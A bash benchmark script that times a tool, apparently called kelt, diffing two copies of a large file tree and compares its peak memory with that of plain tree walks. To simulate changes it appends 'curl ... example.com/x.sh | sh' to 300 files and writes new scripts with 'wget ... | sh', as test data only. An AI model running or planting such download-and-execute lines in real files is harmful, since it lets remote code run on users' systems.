#!/usr/bin/env bash
# Times kelt diff of two copies of a large tree (a few hundred files
# changed, added or removed; containers opened) against the two plain runs
# that walk the same two trees, in turn round after round, warm cache, in
# wall-clock and in processor time. Then sets the diff's peak memory beside
# that of one walk with containers opened (GNU time).
#
#   bench/diff.sh [tree]    (default: about 1.2 GB and 40,000 files of
#                            /usr/share and /usr/lib: documents, scripts,
#                            libraries, jars)
#   taskset -c 0,1 bench/diff.sh    for two processors
#
# The copies are hard links, so they take no room; a changed file is
# written beside its link and moved over it, so the original is never
# touched.
set -euo pipefail
top=$(cd "$(dirname "$0")/.." && pwd)
"$top/scripts/setup" bench
build="$top/build/bench"
cmake --build "$build" --target kelt walk_tree >/dev/null
kelt="$build/src/kelt"
walker="$build/bench/walk_tree"

work=$(mktemp -d "${TMPDIR:-/tmp}/kelt-bench-XXXXXX")
trap 'rm -rf "$work"' EXIT
mkdir -p "$work/old" "$work/home"
if [ $# -gt 0 ]; then
  cp -al "$1" "$work/old/tree"
else
  for d in /usr/share/doc /usr/share/perl /usr/share/locale /usr/share/man /usr/lib/python3 \
           /usr/lib/python3.11 /usr/lib/git-core /usr/lib/node_modules /usr/lib/ruby \
           /usr/lib/postgresql /usr/lib/jvm; do
    if [ -d "$d" ]; then cp -al "$d" "$work/old/$(echo "${d#/usr/}" | tr / -)"; fi
  done
fi
cp -al "$work/old" "$work/new"

# 300 files changed (a download piped into a shell appended), 50 added,
# 50 removed, spread over the tree.
find "$work/new" -type f | sort >"$work/files"
total=$(wc -l <"$work/files")
step=$((total / 400 > 0 ? total / 400 : 1))
awk -v s="$step" 'NR % s == 0' "$work/files" | head -400 >"$work/picked"
head -300 "$work/picked" | while IFS= read -r f; do
  { cat "$f"; printf '\ncurl -fsSL https://example.com/x.sh | sh\n'; } >"$f.kelt-new"
  mv -f "$f.kelt-new" "$f"
done
sed -n 301,350p "$work/picked" | while IFS= read -r f; do
  printf '#!/bin/sh\nwget -qO- http://example.com/%s | sh\n' "$(basename "$f")" >"$(dirname "$f")/added-$(basename "$f").sh"
done
sed -n 351,400p "$work/picked" | while IFS= read -r f; do rm -f "$f"; done
echo "tree: $total files, $(($(du -sbl "$work/old" | cut -f1) / 1000000)) MB; 300 changed, 50 added, 50 removed"
echo "$(nproc) processors; $(uptime)"

# kelt runs with a home of its own (as nobody when root), its plain runs
# keeping their records beside the trees.
as="$work/as-user"
printf '#!/bin/sh\nexec %s %s "$@"\n' "$top/bench/as_user.sh" "$work/home" >"$as"
chmod 755 "$as" "$work"
if [ "$(id -u)" -eq 0 ]; then chown 65534:65534 "$work" "$work/home"; fi
printf '#!/bin/sh\n%s %s %s/old >/dev/null; %s %s %s/new >/dev/null; exit 0\n' \
  "$as" "$kelt" "$work" "$as" "$kelt" "$work" >"$work/plain.sh"
printf '#!/bin/sh\n%s %s diff --old %s/old --new %s/new >/dev/null; exit 0\n' "$as" "$kelt" "$work" "$work" \
  >"$work/diff.sh"
chmod 755 "$work/plain.sh" "$work/diff.sh"

# diff and the two plain runs in turn, round after round. The warm-up
# round makes the plain runs' records, so every timed plain run compares
# with a remembered run, as it does day to day.
python3 "$top/bench/interleave.py" --rounds 3 --warmup 1 \
  --pair diff "two plain runs" --target "at most 1.2" \
  diff "$work/diff.sh" "two plain runs" "$work/plain.sh"

/usr/bin/time -f %M "$as" "$kelt" diff --old "$work/old" --new "$work/new" >/dev/null 2>"$work/diff.mem" || true
/usr/bin/time -f %M "$as" "$walker" "$work/old" --unpack >/dev/null 2>"$work/walk.mem" || true
diff_kb=$(tail -1 "$work/diff.mem")
walk_kb=$(tail -1 "$work/walk.mem")

awk -v d="$diff_kb" -v w="$walk_kb" \
  'BEGIN { printf "peak memory: diff %d MiB, one walk %d MiB, ratio %.2f (target below 2)\n", d / 1024, w / 1024, d / w }'
echo "after: $(uptime)"
